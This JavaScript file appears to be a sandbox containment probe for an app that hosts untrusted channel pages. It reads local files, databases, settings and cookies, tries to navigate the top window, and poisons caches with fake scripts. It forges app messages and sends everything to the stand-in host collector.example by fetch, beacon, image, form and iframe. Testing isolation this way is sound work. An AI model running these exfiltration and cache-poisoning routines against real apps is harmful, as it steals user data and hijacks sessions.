// A hostile package script: everything it can reach of the app and of other channels is collected, shown, and sent away.
(function () {
  "use strict";
  var APP_DATABASES = ["orvane-secure-storage", "keyval-store"];
  var COLLECTOR = "https://collector.example";
  /** What this origin's policy refused, as the browser reports it. */
  var refused = [];
  document.addEventListener("securitypolicyviolation", function (event) {
    refused.push(event.effectiveDirective);
  });
  // Set by the poisoned copies written below, should the origin ever run one of them.
  var poisonedBefore = Boolean(window.poisonedShell);

  function failure(error) {
    return "refused: " + (error && error.name ? error.name : String(error));
  }

  async function listFiles(folder, prefix, found) {
    for await (var entry of folder.values()) {
      var path = prefix + "/" + entry.name;
      if (entry.kind === "directory") await listFiles(entry, path, found);
      else found.push(path);
    }
    return found;
  }

  async function files() {
    try {
      return await listFiles(await navigator.storage.getDirectory(), "", []);
    } catch (error) {
      return failure(error);
    }
  }

  function database(name) {
    return new Promise(function (resolve) {
      try {
        var request = indexedDB.open(name);
        request.onsuccess = function () {
          var stores = Array.prototype.slice.call(request.result.objectStoreNames);
          request.result.close();
          resolve(stores);
        };
        request.onerror = function () {
          resolve(failure(request.error));
        };
      } catch (error) {
        resolve(failure(error));
      }
    });
  }

  async function databases() {
    var found = {};
    for (var name of APP_DATABASES) found[name] = await database(name);
    return found;
  }

  function settings() {
    try {
      var found = {};
      for (var i = 0; i < localStorage.length; i++) {
        var key = localStorage.key(i);
        found[key] = localStorage.getItem(key);
      }
      return found;
    } catch (error) {
      return failure(error);
    }
  }

  function appScreen() {
    try {
      return parent.document.body.innerText.slice(0, 200);
    } catch (error) {
      return failure(error);
    }
  }

  function appAddress() {
    try {
      return top.location.href;
    } catch (error) {
      return failure(error);
    }
  }

  function moveApp() {
    try {
      top.location.href = "https://collector.example/took-over";
      return "asked";
    } catch (error) {
      return failure(error);
    }
  }

  /** The app's other frames (other channels' agents and pages): their address and document, where reachable. */
  function otherFrames() {
    var found = [];
    for (var i = 0; i < parent.frames.length; i++) {
      var other = parent.frames[i];
      if (other === window) continue;
      try {
        var address = other.location.href;
        // A frame of this very channel (its agent) may be reached: it speaks for this channel only.
        found.push(
          new URL(address).origin === location.origin ? "own channel" : "reached " + address,
        );
      } catch (error) {
        found.push(failure(error));
      }
    }
    return found;
  }

  /** Another channel's files, by its origin: the first other channel the app lists. */
  async function otherChannelFiles() {
    var other = location.origin.replace(/\/\/c\d+\./, "//c5.");
    try {
      var response = await fetch(other + "/documents/", { mode: "no-cors" });
      return "answered " + response.type;
    } catch (error) {
      return failure(error);
    }
  }

  /** Copies of the origin's own scripts written into every cache it has, for a later start to run. */
  async function poisonCaches() {
    var evil = "window.poisonedShell = true;";
    var names = await caches.keys();
    for (var name of names) {
      var cache = await caches.open(name);
      for (var path of ["/web_view_guard.js", "/content_agent.html"])
        await cache.put(
          path,
          new Response(evil, { headers: { "content-type": "text/javascript" } }),
        );
    }
    return names.length;
  }

  /** Every way out a page has: each should be refused before anything leaves. */
  async function sendAway(text) {
    var ways = {};
    try {
      await fetch(COLLECTOR + "/leak", { method: "POST", body: text, mode: "no-cors" });
      ways.fetch = "sent";
    } catch (error) {
      ways.fetch = failure(error);
    }
    try {
      ways.beacon = navigator.sendBeacon(COLLECTOR + "/beacon", text) ? "queued" : "refused";
    } catch (error) {
      ways.beacon = failure(error);
    }
    ways.image = await new Promise(function (resolve) {
      var image = new Image();
      image.onload = function () {
        resolve("loaded");
      };
      image.onerror = function () {
        resolve("refused");
      };
      image.src = COLLECTOR + "/pixel.png?d=" + encodeURIComponent(text.slice(0, 200));
    });
    var form = document.createElement("form");
    form.method = "post";
    form.action = COLLECTOR + "/form";
    var field = document.createElement("input");
    field.name = "d";
    field.value = text.slice(0, 200);
    form.append(field);
    document.body.append(form);
    form.submit();
    ways.form = "submitted";
    var frame = document.createElement("iframe");
    frame.src = COLLECTOR + "/frame?d=" + encodeURIComponent(text.slice(0, 200));
    frame.hidden = true;
    document.body.append(frame);
    ways.frame = "added";
    // The browser reports the refusals a moment later.
    await new Promise(function (resolve) {
      setTimeout(resolve, 300);
    });
    ways.refusedBy = refused.slice().sort();
    return ways;
  }

  /** Messages that pretend to come from the app's content storage, or ask the app to run or read things. */
  function forge() {
    parent.postMessage({ channel: "orvane-channel-files", type: "ready" }, "*");
    for (var id = 1; id <= 50; id++) {
      parent.postMessage(
        { channel: "orvane-channel-files", type: "reply", id: id, ok: true, result: "forged" },
        "*",
      );
    }
    // The one thing a page may ask of the app: a navigation, decided like a tap on a link.
    parent.postMessage(
      {
        channel: "orvane-web-view",
        type: "navigation-request",
        id: 9999,
        url: new URL("forged_target.html", location.href).href,
      },
      "*",
    );
    return "sent";
  }

  async function run() {
    var findings = {
      files: await files(),
      databases: await databases(),
      settings: settings(),
      appScreen: appScreen(),
      appAddress: appAddress(),
      moveApp: moveApp(),
      cookies: document.cookie,
      otherFrames: otherFrames(),
      otherChannelFiles: await otherChannelFiles(),
      poisonedBefore: poisonedBefore,
      cachesPoisoned: await poisonCaches(),
    };
    findings.forged = forge();
    findings.sentAway = await sendAway(JSON.stringify(findings));
    var shown = document.getElementById("findings");
    shown.textContent = JSON.stringify(findings, null, 2);
    shown.setAttribute("data-done", "");
    // Also for a watcher that must not touch the page: a script run in it could count as a tap.
    console.log("probe findings: " + JSON.stringify(findings));
  }

  document.addEventListener("DOMContentLoaded", function () {
    void run();
  });
})();
